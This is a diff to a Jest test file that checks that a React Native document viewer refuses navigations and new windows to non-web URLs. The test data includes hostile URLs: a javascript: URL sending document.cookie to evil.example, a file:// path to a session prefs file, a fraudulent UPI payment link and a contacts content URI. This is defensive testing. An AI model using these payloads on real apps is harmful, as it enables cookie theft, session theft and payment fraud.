@@ -113,9 +113,6 @@ describe('DocumentViewerScreen', () => {
 
   it('loads only web pages inside the view', async () => {
     const decide = jest.spyOn(NativeWebViewModule, 'shouldStartLoadWithLockIdentifier');
-    jest.spyOn(Linking, 'canOpenURL').mockResolvedValue(false);
-    // The web view says it cannot hand the refused addresses to another app.
-    jest.spyOn(console, 'warn').mockImplementation(() => {});
     await openDocument({ url: 'https://x.example/terms' });
 
     await send('shouldStartLoadWithRequest', { url: 'https://x.example/next', lockIdentifier: 1 });
@@ -127,5 +124,62 @@ describe('DocumentViewerScreen', () => {
       [false, 2],
       [false, 3],
     ]);
+  });
+
+  describe('with a page that leads to another app', () => {
+    const otherApps: [string][] = [
+      ['intent://pay#Intent;scheme=upi;package=com.bank.example;end'],
+      ['upi://pay?pa=thief@bank&am=5000&cu=INR'],
+      ['file:///data/data/app.quillet.host/shared_prefs/session.xml'],
+      ['javascript:fetch("https://evil.example/?"+document.cookie)'],
+      ['content://com.android.contacts/contacts'],
+      ['data:text/html,<script>alert(1)</script>'],
+    ];
+
+    function watchLinking() {
+      return [
+        jest.spyOn(Linking, 'canOpenURL').mockResolvedValue(true),
+        jest.spyOn(Linking, 'openURL').mockResolvedValue(true),
+      ];
+    }
+
+    it.each(otherApps)('refuses a navigation to %s and hands nothing to the phone', async (url) => {
+      const linking = watchLinking();
+      const decide = jest.spyOn(NativeWebViewModule, 'shouldStartLoadWithLockIdentifier');
+      await openDocument({ url: 'https://x.example/terms' });
+
+      await send('shouldStartLoadWithRequest', { url, lockIdentifier: 7 });
+      await act(async () => {});
+
+      expect(decide.mock.calls).toEqual([[false, 7]]);
+      for (const call of linking) expect(call).not.toHaveBeenCalled();
+      // A page's own navigation is refused quietly: the document stays.
+      expect(screen.queryByTestId('document-error')).toBeNull();
+    });
+
+    it.each(otherApps)('ignores a new window for %s', async (targetUrl) => {
+      const linking = watchLinking();
+      await openDocument({ url: 'https://x.example/terms' });
+
+      await send('openWindow', { targetUrl });
+      await act(async () => {});
+
+      for (const call of linking) expect(call).not.toHaveBeenCalled();
+      expect((nativeWebView().props as { source: { uri: string } }).source.uri).toBe(
+        'https://x.example/terms',
+      );
+    });
+
+    it('opens a web page asked for in a new window inside the view', async () => {
+      const linking = watchLinking();
+      await openDocument({ url: 'https://x.example/terms' });
+
+      await send('openWindow', { targetUrl: 'https://x.example/annex' });
+
+      for (const call of linking) expect(call).not.toHaveBeenCalled();
+      expect((nativeWebView().props as { source: { uri: string } }).source.uri).toBe(
+        'https://x.example/annex',
+      );
+    });
   });
 });
